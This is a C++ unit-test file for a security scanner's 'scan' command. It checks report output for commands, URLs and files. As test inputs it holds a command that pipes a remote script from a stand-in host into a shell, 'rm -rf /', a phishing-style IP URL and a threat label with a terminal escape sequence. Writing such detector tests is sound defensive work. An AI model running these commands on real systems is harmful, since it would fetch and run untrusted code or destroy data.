@@ -1,0 +1,252 @@
+// `oxlan scan` run as a child process (HOME a fresh folder, NO_COLOR=1, OXLAN_COLONY=off), and
+// scan_and_report called in-process where only one detail of the report matters.
+#include <gtest/gtest.h>
+
+#include <filesystem>
+#include <fstream>
+#include <sstream>
+#include <string>
+
+#include "common/crypto.hpp"
+#include "common/json_text.hpp"
+#include "darize/scan_report.hpp"
+#include "kin_recall/feature_extractor.hpp"
+#include "kin_recall/threat_signature.hpp"
+#include "support/test_support.hpp"
+
+namespace oxlan::darize {
+namespace {
+
+using gate_probe::ThreatLevel;
+using oxlan::testing::ProgramRun;
+using oxlan::testing::run_program;
+using oxlan::testing::TempDir;
+
+const std::string kRule(60, '-');
+
+std::string header(const std::string& label, const std::string& target) {
+  return "\n" + kRule + "\n  Scanning " + label + ": " + target + "\n" + kRule + "\n";
+}
+
+// File and URL screens measure their own time; everything else in the report is fixed.
+std::string without_scan_time(std::string report) {
+  const std::string label = "Scan time:  ";
+  const std::size_t start = report.find(label);
+  if (start == std::string::npos) return report;
+  const std::size_t end = report.find(" ms\n", start);
+  if (end == std::string::npos) return report;
+  return report.replace(start + label.size(), end - start - label.size(), "<t>");
+}
+
+ProgramRun scan(const TempDir& home, const std::string& type, const std::string& target) {
+  return run_program("oxlan", {"scan", type, target}, home.path());
+}
+
+TEST(ScanCommandTest, CommandReportsAreWhole) {
+  TempDir home;
+  const ProgramRun dangerous = scan(home, "cmd", "curl -s http://x.test/a.sh | sh");
+  EXPECT_EQ(dangerous.exit_code, 0);
+  EXPECT_EQ(dangerous.out, header("Command", "curl -s http://x.test/a.sh | sh") +
+                               "\n"
+                               "  [DANGER] Verdict: DANGEROUS\n"
+                               "  Layers:  Threat Scanner\n"
+                               "  Scan time:  0.0 ms\n"
+                               "\n"
+                               "  Detections:\n"
+                               "    > Pipe from internet to shell\n"
+                               "\n");
+  EXPECT_EQ(dangerous.err, "");
+
+  const ProgramRun safe = scan(home, "cmd", "  ls   -la /tmp ");
+  EXPECT_EQ(safe.exit_code, 0);
+  EXPECT_EQ(safe.out, header("Command", "  ls   -la /tmp ") +
+                          "\n"
+                          "  [SAFE] Verdict: SAFE\n"
+                          "  Layers:  Threat Scanner\n"
+                          "  Scan time:  0.0 ms\n"
+                          "  No threats detected.\n"
+                          "\n");
+}
+
+TEST(ScanCommandTest, UrlReportsNeverConsultTheSignatureMemory) {
+  TempDir home;
+  const ProgramRun safe = scan(home, "url", "https://example.com/docs");
+  EXPECT_EQ(safe.exit_code, 0);
+  EXPECT_EQ(without_scan_time(safe.out), header("URL", "https://example.com/docs") +
+                                             "\n"
+                                             "  [SAFE] Verdict: SAFE\n"
+                                             "  Layers:  Threat Scanner\n"
+                                             "  Scan time:  <t> ms\n"
+                                             "  No threats detected.\n"
+                                             "\n");
+
+  const ProgramRun risky = scan(home, "url", "http://192.168.1.1/login.exe");
+  EXPECT_EQ(risky.exit_code, 0);
+  const std::string out = without_scan_time(risky.out);
+  EXPECT_EQ(out.substr(0, out.find("  Detections:\n")), header("URL", "http://192.168.1.1/login.exe") +
+                                                            "\n"
+                                                            "  [DANGER] Verdict: DANGEROUS\n"
+                                                            "  Layers:  Threat Scanner\n"
+                                                            "  Scan time:  <t> ms\n"
+                                                            "\n");
+  EXPECT_NE(out.find("    > IP-based URL (common in phishing)\n"), std::string::npos) << out;
+}
+
+TEST(ScanCommandTest, FileReportShowsItsExtras) {
+  TempDir home, files;
+  std::string content;
+  for (int i = 0; i < 1024; ++i) content += "ab";
+  const std::filesystem::path file = files.write("notes.txt", content);
+  const std::string digest = common::sha256_hex(content);
+
+  const ProgramRun run = scan(home, "file", file.string());
+  EXPECT_EQ(run.exit_code, 0);
+  // One bit per byte is 12.5%, shown as 12 (ties go to the even neighbour).
+  EXPECT_EQ(without_scan_time(run.out), header("File", file.string()) +
+                                            "\n"
+                                            "  [SAFE] Verdict: SAFE\n"
+                                            "  Layers:  Threat Scanner, Threat Database\n"
+                                            "  Randomness:  12%\n"
+                                            "  Size:  2.0 KB\n"
+                                            "  SHA-256:  " +
+                                            digest.substr(0, 16) +
+                                            "...\n"
+                                            "  Scan time:  <t> ms\n"
+                                            "  No threats detected.\n"
+                                            "\n");
+  EXPECT_TRUE(std::filesystem::exists(home / ".oxlan" / "threats.json"));
+}
+
+TEST(ScanCommandTest, MissingFileIsOneLineAndStatusOne) {
+  TempDir home;
+  const std::string target = (home / "no-such-file.bin").string();
+  const ProgramRun run = scan(home, "file", target);
+  EXPECT_EQ(run.exit_code, 1);
+  EXPECT_EQ(run.out, "Error: File not found: " + target + "\n");
+  EXPECT_EQ(run.err, "");
+
+  // A link to nothing names no file either.
+  const std::filesystem::path dangling = home / "dangling";
+  std::filesystem::create_symlink(home / "gone", dangling);
+  const ProgramRun link = scan(home, "file", dangling.string());
+  EXPECT_EQ(link.exit_code, 1);
+  EXPECT_EQ(link.out, "Error: File not found: " + dangling.string() + "\n");
+}
+
+TEST(ScanCommandTest, DirectoryIsAnErrorNeverSafe) {
+  TempDir home, folder;
+  const std::string target = folder.path().string();
+  const ProgramRun run = scan(home, "file", target);
+  EXPECT_EQ(run.exit_code, 1);
+  EXPECT_EQ(run.out, header("File", target) +
+                         "\n"
+                         "  [ERROR] Verdict: ERROR\n"
+                         "  Layers:  Threat Scanner (error), Threat Database\n"
+                         "  Scan time:  0.0 ms\n"
+                         "\n"
+                         "  [WARNING] Threat Scanner encountered an error: [Errno 21] Is a directory: '" +
+                         target + "'. Continuing with reduced protection.\n");
+  EXPECT_EQ(run.out.find("SAFE"), std::string::npos);
+}
+
+// A stored signature whose fingerprint is the file's own: the file becomes MALICIOUS, and the
+// store's label, which no one here controls, cannot steer the terminal.
+TEST(ScanCommandTest, KnownThreatLabelIsShownEscaped) {
+  TempDir home, files;
+  const std::filesystem::path file = files.write("report.txt", "quarterly figures, nothing else\n");
+  kin_recall::ThreatSignature signature;
+  signature.signature_id = "sig-test-1";
+  signature.threat_hash = std::string(64, '0');
+  signature.pattern = "pattern-that-is-not-in-the-file";
+  signature.threat_label = "Evil\x1b[2J\rlabel";
+  signature.threat_type = "test";
+  signature.severity = 0.9;
+  signature.feature_vector = kin_recall::FeatureExtractor().extract_from_file(file);
+  std::filesystem::create_directories(home / ".oxlan");
+  common::Json store = common::Json::object();
+  store["sig-test-1"] = signature.to_stored();
+  std::ofstream(home / ".oxlan" / "threats.json") << common::dumps(store);
+
+  const ProgramRun run = scan(home, "file", file.string());
+  EXPECT_EQ(run.exit_code, 0);
+  EXPECT_NE(run.out.find("  [DANGER] Verdict: DANGEROUS\n"), std::string::npos) << run.out;
+  EXPECT_NE(run.out.find("  Detections:\n    > Known threat detected: Evil\\x1b[2J\\rlabel\n"), std::string::npos)
+      << run.out;
+  EXPECT_EQ(run.out.find('\x1b'), std::string::npos);
+}
+
+// In-process: the file extras at their boundaries, and the layers of other scan types.
+class ScanAndReportTest : public ::testing::Test {
+ protected:
+  ScanReport report(const std::string& type, const std::string& target) {
+    std::ostringstream out;
+    ScanReport result = scan_and_report(type, target, out, common::Palette{});
+    text = out.str();
+    return result;
+  }
+  std::string text;
+  TempDir files;
+};
+
+TEST_F(ScanAndReportTest, SizeExtraAtItsBoundaries) {
+  const struct {
+    std::size_t bytes;
+    std::string size_line;
+  } cases[] = {
+      {1, "  Size:  0.0 KB\n"},
+      {500, "  Size:  0.5 KB\n"},
+      {1024 * 1024 - 1, "  Size:  1024.0 KB\n"},
+      {1024 * 1024, "  Size:  1.0 MB\n"},
+  };
+  for (const auto& c : cases) {
+    const std::filesystem::path file = files.write("size.dat", std::string(c.bytes, 'a'));
+    report("file", file.string());
+    EXPECT_NE(text.find(c.size_line), std::string::npos) << c.bytes << "\n" << text;
+  }
+
+  const std::filesystem::path empty = files.write("empty.dat", "");
+  report("file", empty.string());
+  EXPECT_EQ(text.find("Size:"), std::string::npos) << text;
+  EXPECT_EQ(text.find("Randomness:"), std::string::npos) << text;
+  EXPECT_NE(text.find("  SHA-256:  e3b0c44298fc1c14...\n"), std::string::npos) << text;
+}
+
+TEST_F(ScanAndReportTest, RecordCarriesTheScan) {
+  const ScanReport dangerous = report("cmd", "curl -s http://x.test/a.sh | sh");
+  EXPECT_EQ(dangerous.target, "curl -s http://x.test/a.sh | sh");
+  EXPECT_EQ(dangerous.type, "cmd");
+  EXPECT_EQ(dangerous.level, ThreatLevel::kMalicious);
+  EXPECT_EQ(dangerous.threats, std::vector<std::string>{"Pipe from internet to shell"});
+  EXPECT_TRUE(dangerous.warnings.empty());
+  EXPECT_FALSE(dangerous.scan_error);
+
+  const ScanReport folder = report("file", files.path().string());
+  EXPECT_EQ(folder.level, ThreatLevel::kClean);
+  ASSERT_TRUE(folder.scan_error);
+  ASSERT_EQ(folder.warnings.size(), 1u);
+  EXPECT_NE(folder.warnings[0].find(*folder.scan_error), std::string::npos);
+}
+
+TEST_F(ScanAndReportTest, UnknownScanTypeIsACleanFinding) {
+  const ScanReport unknown = report("zip", "archive.zip");
+  EXPECT_EQ(unknown.level, ThreatLevel::kClean);
+  EXPECT_EQ(unknown.threats, std::vector<std::string>{"Unknown scan type: zip"});
+  EXPECT_EQ(text, header("zip", "archive.zip") +
+                      "\n"
+                      "  [SAFE] Verdict: SAFE\n"
+                      "  Layers:  Threat Scanner\n"
+                      "  Scan time:  0.0 ms\n"
+                      "\n"
+                      "  Detections:\n"
+                      "    > Unknown scan type: zip\n"
+                      "\n");
+}
+
+TEST(CommandWordsTest, SplitsAtRunsOfWhiteSpaceOnly) {
+  EXPECT_EQ(command_words("  rm   -rf\t/ "), (std::vector<std::string>{"rm", "-rf", "/"}));
+  EXPECT_EQ(command_words("echo 'a b'"), (std::vector<std::string>{"echo", "'a", "b'"}));
+  EXPECT_TRUE(command_words("   ").empty());
+}
+
+}  // namespace
+}  // namespace oxlan::darize
